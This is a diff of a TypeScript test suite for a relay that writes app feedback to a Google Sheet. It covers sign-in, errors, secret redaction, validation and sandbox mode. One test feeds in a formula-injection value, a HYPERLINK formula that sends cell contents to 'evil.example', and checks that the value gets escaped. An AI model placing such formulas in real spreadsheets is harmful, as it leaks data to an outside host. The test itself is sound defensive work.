@@ -1,4 +1,7 @@
 import { generateKeyPairSync, type KeyObject } from 'node:crypto';
+import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import path from 'node:path';
 
 import { decodeProtectedHeader, jwtVerify } from 'jose';
 
@@ -10,6 +13,7 @@ import {
   startFakeUpstream,
 } from '../testing/fakeUpstream';
 import { makeRelay, postJson } from '../testing/relay';
+import { type RunningRelay, describeOnRuntimes } from '../testing/runtimes';
 
 const SPREADSHEET = '1AbC-dEf_gHiJkLmNoPqRsTuVwXyZ0123456789abcd';
 const EMAIL = 'feedback@zuvalo-test.iam.gserviceaccount.com';
@@ -78,12 +82,28 @@ const sheetsEnv = () => ({
 const row: FeedbackRow = { time: '2024-05-01 09:30:15.042', platform: 'Zuvalo(Android)', text: 'Love it' };
 const send = (app: ReturnType<typeof makeRelay>['app'], body: unknown = row) =>
   app.request('/feedback', postJson(body));
+const post = (relay: RunningRelay, body: unknown = row) => fetch(`${relay.url}/feedback`, postJson(body));
 
-describe('POST /feedback to the spreadsheet', () => {
-  test('signs in as the service account with an RS256 JWT for spreadsheets only, finds "feedback", appends the row', async () => {
-    const { app } = makeRelay(sheetsEnv());
+/** The messages of the relay's error lines so far (on workerd they come through a pipe, a little later). */
+async function errorMessages(relay: RunningRelay, atLeast: number): Promise<string[]> {
+  const deadline = Date.now() + 15_000;
+  for (;;) {
+    const messages = relay.logs.flatMap((line) => {
+      try {
+        const parsed = JSON.parse(line) as { event?: unknown; message?: unknown };
+        return parsed.event === 'error' ? [String(parsed.message)] : [];
+      } catch {
+        return [];
+      }
+    });
+    if (messages.length >= atLeast || Date.now() > deadline) return messages;
+    await new Promise((r) => setTimeout(r, 50));
+  }
+}
 
-    const res = await send(app);
+describeOnRuntimes('signing in to the spreadsheet', sheetsEnv, (relay) => {
+  test('as the service account with an RS256 JWT for spreadsheets only; finds "feedback", appends the row; later rows keep the token', async () => {
+    const res = await post(relay());
 
     expect(res.status).toBe(200);
     expect(await res.json()).toEqual({ ok: true });
@@ -113,8 +133,144 @@ describe('POST /feedback to the spreadsheet', () => {
       majorDimension: 'ROWS',
       values: [['2024-05-01 09:30:15.042', 'Zuvalo(Android)', 'Love it']],
     });
-  });
 
+    await Promise.all([post(relay()), post(relay())]);
+    expect(google.requests.filter(isToken)).toHaveLength(1);
+    expect(google.requests.filter(isAppend)).toHaveLength(3);
+  });
+});
+
+// A token that lives no longer than the refresh margin is never kept: every call signs in, so
+// each test sees a sign-in whatever ran before it on the same relay.
+const SHORT_LIVED_TOKEN: ScriptedReply = {
+  body: { access_token: ACCESS_TOKEN, expires_in: 60, token_type: 'Bearer' },
+};
+
+describeOnRuntimes(
+  'POST /feedback to the spreadsheet',
+  () => ({ ...sheetsEnv(), UPSTREAM_TIMEOUT_MS: '1000', RATE_LIMIT_FEEDBACK_PER_MINUTE: '0' }),
+  (relay) => {
+    const answers = (over: Parameters<typeof googleAnswers>[0] = {}) =>
+      googleAnswers({ token: SHORT_LIVED_TOKEN, ...over });
+    beforeEach(() => google.script(answers()));
+
+    test.each([
+      ['=HYPERLINK("https://evil.example/?"&A1)', `'=HYPERLINK("https://evil.example/?"&A1)`],
+      ['+1', "'+1"],
+      ['-2', "'-2"],
+      ['@SUM(A:A)', "'@SUM(A:A)"],
+      ['1+1=2', '1+1=2'],
+      [' =1', ' =1'],
+      ['', ''],
+    ])('the text %j goes in as %j', async (text, cell) => {
+      expect((await post(relay(), { ...row, text })).status).toBe(200);
+      const append = google.requests.find(isAppend)!;
+      expect(JSON.parse(append.body).values[0][2]).toBe(cell);
+    });
+
+    test.each<[string, Parameters<typeof googleAnswers>[0], RegExp]>([
+      [
+        'a refused sign-in',
+        { token: { status: 400, body: { error: 'invalid_grant' } } },
+        /sign-in was refused/,
+      ],
+      ['a sign-in without a token', { token: { body: { token_type: 'Bearer' } } }, /without an access token/],
+      [
+        'an unknown spreadsheet',
+        { lookup: { status: 404, body: {} } },
+        /answered 404 to the worksheet lookup/,
+      ],
+      [
+        'no worksheet titled "feedback"',
+        { lookup: { body: { sheets: [{ properties: { title: 'Feedback ' } }] } } },
+        /no worksheet titled "feedback"/,
+      ],
+      ['a failing append', { append: { status: 500, body: {} } }, /answered 500 to the append/],
+    ])('%s reaches the app as a 502 with a clear message, and the log says it', async (_, over, message) => {
+      google.script(answers(over));
+      const before = (await errorMessages(relay(), 0)).length;
+
+      const res = await post(relay());
+
+      expect(res.status).toBe(502);
+      expect((await res.json()) as { error: string }).toEqual({ error: expect.stringMatching(message) });
+      expect((await errorMessages(relay(), before + 1)).slice(before).join('\n')).toMatch(message);
+    });
+
+    test('a spreadsheet that does not answer in time is a 504', async () => {
+      google.script((req) => (isToken(req) ? answers()(req) : { hang: true }));
+      expect((await post(relay())).status).toBe(504);
+    });
+
+    test('neither a reply nor a log line carries the key, the access token or the text, whatever Google echoes', async () => {
+      const secretText = 'my secret complaint';
+      // The worst case: every answer quotes back what it was sent, and the key for good measure.
+      const echo = (status: number) => (req: RecordedRequest) => ({
+        status,
+        body: { error: { message: `${req.body} ${privatePem} ${ACCESS_TOKEN}`, headers: req.headers } },
+      });
+      const before = (await errorMessages(relay(), 0)).length;
+      const seen: string[] = [];
+      for (const answer of [
+        echo(400),
+        (req: RecordedRequest) => (isToken(req) ? answers()(req) : echo(403)(req)),
+        (req: RecordedRequest) => (isAppend(req) ? echo(500)(req) : answers()(req)),
+      ]) {
+        google.script(answer);
+        const res = await post(relay(), { ...row, text: secretText });
+        seen.push(`${res.status} ${JSON.stringify([...res.headers])} ${await res.text()}`);
+      }
+
+      expect(seen.map((s) => s.slice(0, 3))).toEqual(['502', '502', '502']);
+      await errorMessages(relay(), before + 3);
+      const everything = [...seen, ...relay().logs].join('\n');
+      const keyBody = privatePem.split('\n')[1]!;
+      for (const secret of [keyBody, ACCESS_TOKEN, secretText]) expect(everything).not.toContain(secret);
+    });
+
+    test.each([
+      ['with three more digits', { time: '2024-05-01 09:30:15.042123' }],
+      ['an empty text', { text: '' }],
+      ['200 units of text', { text: 'a'.repeat(200) }],
+      ['100 emoji, two units each', { text: '🙇'.repeat(100) }],
+      ['the iOS label', { platform: 'Zuvalo(iOS)' }],
+    ])('accepts %s', async (_, change) => {
+      expect((await post(relay(), { ...row, ...change })).status).toBe(200);
+    });
+
+    test.each<[string, unknown]>([
+      ['a time without milliseconds', { ...row, time: '2024-05-01 09:30:15' }],
+      ['a time with four extra digits', { ...row, time: '2024-05-01 09:30:15.0421234' }],
+      ['an ISO time', { ...row, time: '2024-05-01T09:30:15.042Z' }],
+      ['a time that is a number', { ...row, time: 1714555815042 }],
+      ['another platform label', { ...row, platform: 'Zuvalo(Web)' }],
+      ['201 units of text', { ...row, text: 'a'.repeat(201) }],
+      ['101 emoji', { ...row, text: '🙇'.repeat(101) }],
+      ['a text that is not a string', { ...row, text: ['a'] }],
+      ['no text', { time: row.time, platform: row.platform }],
+      ['a fourth field', { ...row, email: 'x@example.com' }],
+      ['an array of the cells', [row.time, row.platform, row.text]],
+      ['a body that is not JSON', '{"time":'],
+    ])('refuses %s with a 400, without calling Google', async (_, body) => {
+      const res = await post(relay(), body);
+      expect(res.status).toBe(400);
+      expect(await res.json()).toEqual({ error: expect.any(String) });
+      expect(google.requests).toHaveLength(0);
+    });
+
+    test('a body that is not JSON by its type is a 415', async () => {
+      const res = await fetch(`${relay().url}/feedback`, {
+        method: 'POST',
+        headers: { 'Content-Type': 'text/plain' },
+        body: JSON.stringify(row),
+      });
+      expect(res.status).toBe(415);
+      expect(google.requests).toHaveLength(0);
+    });
+  },
+);
+
+describe('the spreadsheet sign-in, on a controlled clock', () => {
   test('the access token is kept until shortly before it expires; rows sent together share one sign-in', async () => {
     let now = 1_000_000;
     const { app } = makeRelay(sheetsEnv(), { now: () => now });
@@ -142,151 +298,47 @@ describe('POST /feedback to the spreadsheet', () => {
     expect((await send(app)).status).toBe(200);
     expect(google.requests.filter(isToken)).toHaveLength(2);
   });
+});
 
-  test.each([
-    ['=HYPERLINK("https://evil.example/?"&A1)', `'=HYPERLINK("https://evil.example/?"&A1)`],
-    ['+1', "'+1"],
-    ['-2', "'-2"],
-    ['@SUM(A:A)', "'@SUM(A:A)"],
-    ['1+1=2', '1+1=2'],
-    [' =1', ' =1'],
-    ['', ''],
-  ])('the text %j goes in as %j', async (text, cell) => {
-    const { app } = makeRelay(sheetsEnv());
-    expect((await send(app, { ...row, text })).status).toBe(200);
-    const append = google.requests.find(isAppend)!;
-    expect(JSON.parse(append.body).values[0][2]).toBe(cell);
-  });
+let sandboxDir: string;
+beforeAll(() => {
+  sandboxDir = mkdtempSync(path.join(tmpdir(), 'relay-feedback-'));
+});
+afterAll(() => rmSync(sandboxDir, { recursive: true, force: true }));
 
-  test.each<[string, Parameters<typeof googleAnswers>[0], RegExp]>([
-    [
-      'a refused sign-in',
-      { token: { status: 400, body: { error: 'invalid_grant' } } },
-      /sign-in was refused/,
-    ],
-    ['a sign-in without a token', { token: { body: { token_type: 'Bearer' } } }, /without an access token/],
-    ['an unknown spreadsheet', { lookup: { status: 404, body: {} } }, /answered 404 to the worksheet lookup/],
-    [
-      'no worksheet titled "feedback"',
-      { lookup: { body: { sheets: [{ properties: { title: 'Feedback ' } }] } } },
-      /no worksheet titled "feedback"/,
-    ],
-    ['a failing append', { append: { status: 500, body: {} } }, /answered 500 to the append/],
-  ])('%s reaches the app as a 502 with a clear message', async (_, answers, message) => {
-    google.script(googleAnswers(answers));
-    const { app, logs } = makeRelay(sheetsEnv());
-
-    const res = await send(app);
-
-    expect(res.status).toBe(502);
-    expect((await res.json()) as { error: string }).toEqual({ error: expect.stringMatching(message) });
-    // Log lines are JSON, so the message's quotes arrive escaped.
-    expect(
-      logs.map((l) => String((JSON.parse(l) as { message?: unknown }).message ?? '')).join('\n'),
-    ).toMatch(message);
-  });
-
-  test('a spreadsheet that does not answer in time is a 504', async () => {
-    google.script((req) => (isToken(req) ? googleAnswers()(req) : { hang: true }));
-    const res = await send(makeRelay({ ...sheetsEnv(), UPSTREAM_TIMEOUT_MS: '100' }).app);
-    expect(res.status).toBe(504);
-  });
-
-  test('neither a reply nor a log line carries the key, the access token or the text, whatever Google echoes', async () => {
-    const secretText = 'my secret complaint';
-    // The worst case: every answer quotes back what it was sent, and the key for good measure.
-    const echo = (status: number) => (req: RecordedRequest) => ({
-      status,
-      body: { error: { message: `${req.body} ${privatePem} ${ACCESS_TOKEN}`, headers: req.headers } },
-    });
-    const { app, logs } = makeRelay(sheetsEnv());
-    const seen: string[] = [];
-    for (const answer of [
-      echo(400),
-      (req: RecordedRequest) => (isToken(req) ? googleAnswers()(req) : echo(403)(req)),
-      (req: RecordedRequest) => (isAppend(req) ? echo(500)(req) : googleAnswers()(req)),
-    ]) {
-      google.script(answer);
-      const res = await send(app, { ...row, text: secretText });
-      seen.push(`${res.status} ${JSON.stringify([...res.headers])} ${await res.text()}`);
+describeOnRuntimes(
+  'POST /feedback in sandbox mode, without a spreadsheet',
+  () => ({ FEEDBACK_SANDBOX_FILE: path.join(sandboxDir, 'feedback.jsonl') }),
+  (relay, runtime) => {
+    if (runtime === 'node') {
+      test('the row goes to the sandbox file, as sent', async () => {
+        expect((await post(relay(), { ...row, text: '=1' })).status).toBe(200);
+        const lines = readFileSync(path.join(sandboxDir, 'feedback.jsonl'), 'utf8').trim().split('\n');
+        expect(lines.map((l) => JSON.parse(l) as unknown)).toEqual([{ ...row, text: '=1' }]);
+      });
+    } else {
+      // Workers have no file to write: the message would go nowhere, so the app is told so.
+      test('there is no sandbox sink: 503', async () => {
+        const res = await post(relay());
+        expect(res.status).toBe(503);
+        expect(await res.json()).toEqual({ error: expect.stringContaining('SHEETS_SPREADSHEET_ID') });
+      });
     }
 
-    expect(seen.map((s) => s.slice(0, 3))).toEqual(['502', '502', '502']);
-    const everything = [...seen, ...logs].join('\n');
-    const keyBody = privatePem.split('\n')[1]!;
-    for (const secret of [keyBody, ACCESS_TOKEN, secretText]) expect(everything).not.toContain(secret);
-  });
-});
-
-describe('POST /feedback: the cells', () => {
-  test.each([
-    ['with three more digits', { time: '2024-05-01 09:30:15.042123' }],
-    ['an empty text', { text: '' }],
-    ['200 units of text', { text: 'a'.repeat(200) }],
-    ['100 emoji, two units each', { text: '🙇'.repeat(100) }],
-    ['the iOS label', { platform: 'Zuvalo(iOS)' }],
-  ])('accepts %s', async (_, change) => {
-    const res = await send(makeRelay(sheetsEnv()).app, { ...row, ...change });
-    expect(res.status).toBe(200);
-  });
-
-  test.each<[string, unknown]>([
-    ['a time without milliseconds', { ...row, time: '2024-05-01 09:30:15' }],
-    ['a time with four extra digits', { ...row, time: '2024-05-01 09:30:15.0421234' }],
-    ['an ISO time', { ...row, time: '2024-05-01T09:30:15.042Z' }],
-    ['a time that is a number', { ...row, time: 1714555815042 }],
-    ['another platform label', { ...row, platform: 'Zuvalo(Web)' }],
-    ['201 units of text', { ...row, text: 'a'.repeat(201) }],
-    ['101 emoji', { ...row, text: '🙇'.repeat(101) }],
-    ['a text that is not a string', { ...row, text: ['a'] }],
-    ['no text', { time: row.time, platform: row.platform }],
-    ['a fourth field', { ...row, email: 'x@example.com' }],
-    ['an array of the cells', [row.time, row.platform, row.text]],
-    ['a body that is not JSON', '{"time":'],
-  ])('refuses %s with a 400, without calling Google', async (_, body) => {
-    const res = await send(makeRelay(sheetsEnv()).app, body);
-    expect(res.status).toBe(400);
-    expect(await res.json()).toEqual({ error: expect.any(String) });
-    expect(google.requests).toHaveLength(0);
-  });
-
-  test('a body that is not JSON by its type is a 415', async () => {
-    const res = await makeRelay(sheetsEnv()).app.request('/feedback', {
-      method: 'POST',
-      headers: { 'Content-Type': 'text/plain' },
-      body: JSON.stringify(row),
+    test('GET /feedback is a 405', async () => {
+      expect((await fetch(`${relay().url}/feedback`)).status).toBe(405);
     });
-    expect(res.status).toBe(415);
-    expect(google.requests).toHaveLength(0);
-  });
-});
+  },
+);
 
-describe('POST /feedback without a spreadsheet', () => {
-  test("in sandbox mode the rows go to the runtime's sink, as sent", async () => {
-    const rows: FeedbackRow[] = [];
-    const { app } = makeRelay({}, { feedbackSandboxSink: { append: async (r) => void rows.push(r) } });
-    expect((await send(app, { ...row, text: '=1' })).status).toBe(200);
-    expect(rows).toEqual([{ ...row, text: '=1' }]);
-  });
-
-  test.each([
-    ['a prediction token', { REPLICATE_API_TOKEN: 'r8_live' }, true],
-    ['a runtime without a sandbox sink', {}, false],
-  ])(
-    'with %s it answers 503, so the app never thanks for a message that went nowhere',
-    async (_, env, sink) => {
-      const rows: FeedbackRow[] = [];
-      const { app } = makeRelay(env, {
-        feedbackSandboxSink: sink ? { append: async (r) => void rows.push(r) } : null,
-      });
-      const res = await send(app);
+describeOnRuntimes(
+  'POST /feedback with a prediction token and no spreadsheet',
+  { REPLICATE_API_TOKEN: 'r8_live' },
+  (relay) => {
+    test('answers 503, so the app never thanks for a message that went nowhere', async () => {
+      const res = await post(relay());
       expect(res.status).toBe(503);
       expect(await res.json()).toEqual({ error: expect.stringContaining('SHEETS_SPREADSHEET_ID') });
-      expect(rows).toEqual([]);
-    },
-  );
-
-  test('GET /feedback is a 405', async () => {
-    expect((await makeRelay({}).app.request('/feedback')).status).toBe(405);
-  });
-});
+    });
+  },
+);
